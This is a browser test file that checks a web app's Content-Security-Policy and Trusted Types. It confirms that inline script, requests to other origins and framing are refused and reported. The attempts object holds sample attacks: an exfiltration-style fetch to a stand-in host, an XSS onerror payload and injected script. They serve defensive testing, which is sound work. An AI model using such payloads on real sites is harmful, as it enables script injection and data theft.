import type { Page } from 'playwright-core';

import { shown, text } from './pageActions';
import { describeInBrowser, sessionForSuite, type Session } from './session';

jest.setTimeout(120_000);

interface Report {
  'csp-report': { 'effective-directive': string; 'blocked-uri': string; 'document-uri': string };
}

/** Resolves the reports of `directive` once one has come in (the browser sends them on its own time). */
async function reported(session: Session, directive: string): Promise<Report['csp-report'][]> {
  for (let waited = 0; waited < 5_000; waited += 50) {
    const found = (session.policyViolations as Report[])
      .map((report) => report['csp-report'])
      .filter((report) => report['effective-directive'] === directive);
    if (found.length) return found;
    await new Promise((resolve) => setTimeout(resolve, 50));
  }
  throw new Error(`no ${directive} violation was reported`);
}

// Each attempt runs in the page and answers what became of it. (Eval cannot be tried this way:
// the test driver's own evaluation is let past the policy.)
const attempts = {
  inlineScript: `(() => {
    window.ranInline = false;
    const script = document.createElement('script');
    try {
      script.textContent = 'window.ranInline = true';
    } catch (error) {
      return error.name;
    }
    document.head.appendChild(script);
    return window.ranInline ? 'ran' : 'refused';
  })()`,
  requestElsewhere: `fetch('https://elsewhere.invalid/exfiltrate').then(() => 'sent', (error) => error.name)`,
  markup: `(() => {
    try {
      document.createElement('div').innerHTML = '<img src=x onerror=alert(1)>';
      return 'assigned';
    } catch (error) {
      return error.name;
    }
  })()`,
};

async function attempt(page: Page, what: keyof typeof attempts): Promise<string> {
  return page.evaluate(attempts[what]);
}

describeInBrowser('the web build under its Content-Security-Policy', () => {
  const suite = sessionForSuite();

  // What these tests provoke on purpose is not a fault of the pages: each test takes its reports.
  const taken = (session: Session) => {
    session.policyViolations.length = 0;
  };

  it('the app refuses inline script and requests to anyone but its own services', async () => {
    const session = suite.current;
    const { page } = session;
    await page.goto(session.appUrl);
    await shown(text(page, 'Orvo Capture'));

    expect(await attempt(page, 'inlineScript')).toBe('refused');
    expect(await attempt(page, 'requestElsewhere')).toBe('TypeError');
    await reported(session, 'script-src-elem');
    const [request] = await reported(session, 'connect-src');
    expect(request['blocked-uri']).toBe('https://elsewhere.invalid/exfiltrate');
    taken(session);
  });

  it('the verify page, which reads anyone’s files, turns no text into markup (Trusted Types)', async () => {
    const session = suite.current;
    const { page } = session;
    await page.goto(`${session.appUrl}/verify`);
    await shown(text(page, 'Verify an Orvo proof'));

    expect(await attempt(page, 'markup')).toBe('TypeError');
    expect(await attempt(page, 'inlineScript')).toBe('TypeError');
    expect(await attempt(page, 'requestElsewhere')).toBe('TypeError');
    const [report] = await reported(session, 'require-trusted-types-for');
    expect(report['document-uri']).toBe(`${session.appUrl}/verify`);
    await reported(session, 'connect-src');
    taken(session);
  });

  it('no page of the build can be framed, not even by the app', async () => {
    const session = suite.current;
    const { page } = session;
    await page.goto(session.appUrl);
    await shown(text(page, 'Orvo Capture'));
    const framed = await page.evaluate(`new Promise((resolve) => {
      const frame = document.createElement('iframe');
      frame.src = '/verify';
      frame.onload = () => {
        // A refused frame holds the browser's own error page, of an origin this page cannot read.
        try {
          resolve(frame.contentDocument ? frame.contentDocument.title : 'refused');
        } catch {
          resolve('refused');
        }
      };
      document.body.appendChild(frame);
    })`);
    expect(framed).not.toBe('Verify an Orvo proof');
    await reported(session, 'frame-ancestors');
    taken(session);
  });
});
